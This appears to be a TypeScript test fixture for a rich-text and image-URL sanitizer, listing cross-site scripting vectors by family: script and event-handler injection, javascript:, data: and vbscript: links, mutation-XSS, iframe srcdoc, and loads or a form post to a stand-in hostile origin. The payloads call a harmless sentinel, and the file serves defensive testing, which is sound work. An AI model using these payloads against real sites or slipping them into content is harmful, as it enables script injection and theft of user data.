// Hostile fragments of the well-known families, for the rich-text and picture-address tests.
// A payload that runs calls window.__pwn (or sets window.__pwned); the tests watch for both,
// for dialogs and for requests to the hostile origin below.

/** An origin that nothing in the app may ever load from. */
export const HOSTILE_ORIGIN = 'https://hostile.invalid';

export const RICH_TEXT_VECTORS: [family: string, html: string][] = [
  ['script element', '<script>window.__pwn("script")</script>'],
  ['script with src', `<script src="${HOSTILE_ORIGIN}/x.js"></script>`],
  ['split script tag', '<scr<script>ipt>window.__pwn("split")</scr</script>ipt>'],
  ['img onerror', '<img src="x" onerror="window.__pwn(\'img\')">'],
  ['upper-case handler', '<IMG SRC=x OnErRoR=window.__pwn("case")>'],
  ['body onload', '<body onload="window.__pwn(\'body\')">'],
  ['details ontoggle', '<details open ontoggle="window.__pwn(\'details\')">x</details>'],
  ['autofocus onfocus', '<input autofocus onfocus="window.__pwn(\'focus\')">'],
  ['javascript link', '<a href="javascript:window.__pwn(\'link\')">tap</a>'],
  ['obfuscated javascript link', '<a href="jav&#x09;ascript:window.__pwn(\'tab\')">tap</a>'],
  [
    'entity-encoded javascript',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwn(1)">tap</a>',
  ],
  ['mixed-case scheme with spaces', '<a href=" JaVaScRiPt:window.__pwn(\'mixed\')">tap</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cub3BlbmVyLl9fcHduKDEpPC9zY3JpcHQ+">tap</a>'],
  ['data script src', '<script src="data:text/javascript,window.__pwn(\'data\')"></script>'],
  ['svg onload', '<svg onload="window.__pwn(\'svg\')"><circle r="5"/></svg>'],
  ['svg script', '<svg><script>window.__pwn("svgscript")</script></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:window.__pwn(1)"/><text y="20">x</text></a></svg>',
  ],
  ['math mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwn("mxss")>'],
  ['iframe javascript', '<iframe src="javascript:parent.__pwn(\'iframe\')"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwn(\'srcdoc\')</script>"></iframe>'],
  ['iframe hostile', `<iframe src="${HOSTILE_ORIGIN}/frame"></iframe>`],
  ['object data', `<object data="${HOSTILE_ORIGIN}/x.swf"></object>`],
  ['embed', `<embed src="${HOSTILE_ORIGIN}/x.swf">`],
  ['base href', `<base href="${HOSTILE_ORIGIN}/">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${HOSTILE_ORIGIN}/">`],
  ['form action', `<form action="${HOSTILE_ORIGIN}/steal"><input name="q" value="x"><button>go</button></form>`],
  ['formaction button', '<form><button formaction="javascript:window.__pwn(\'formaction\')">go</button></form>'],
  ['style import', `<style>@import url("${HOSTILE_ORIGIN}/x.css");</style>`],
  ['style background', `<div style="background:url(${HOSTILE_ORIGIN}/bg.png)">x</div>`],
  ['css expression', '<div style="width: expression(window.__pwn(\'css\'))">x</div>'],
  ['link stylesheet', `<link rel="stylesheet" href="${HOSTILE_ORIGIN}/x.css">`],
  [
    'table and cell background',
    `<table background="${HOSTILE_ORIGIN}/t.png"><tr><td background="${HOSTILE_ORIGIN}/c.png">x</td></tr></table>`,
  ],
  ['img hostile src', `<img src="${HOSTILE_ORIGIN}/pixel.png">`],
  ['img srcset hostile', `<img srcset="${HOSTILE_ORIGIN}/a.png 1x">`],
  ['noscript breakout', '<noscript><p title="</noscript><img src=x onerror=window.__pwn(\'noscript\')>"></noscript>'],
  ['template', '<template><img src=x onerror="window.__pwn(\'template\')"></template>'],
  ['comment breakout', '<!--><img src=x onerror=window.__pwn("comment")>-->'],
  ['attribute breakout', '"><img src=x onerror=window.__pwn("quote")>'],
  ['named reference', 'Rock &amp; Roll &lt;script&gt;window.__pwn(1)&lt;/script&gt;'],
];

/** Picture addresses that must not be loaded as they stand. */
export const PICTURE_VECTORS: [family: string, url: string][] = [
  ['javascript', 'javascript:window.__pwn("pic")'],
  ['obfuscated javascript', ' JaVa\tScRiPt:window.__pwn("pic2")'],
  ['data svg', 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="window.__pwn(1)"/>'],
  ['data html', 'data:text/html,<script>window.__pwn(1)</script>'],
  ['vbscript', 'vbscript:msgbox(1)'],
  ['quote breakout', '" onerror="window.__pwn(\'attr\')'],
  ['relative path', '../../../__station/requests'],
  ['hostile origin', `${HOSTILE_ORIGIN}/picture.jpg`],
];
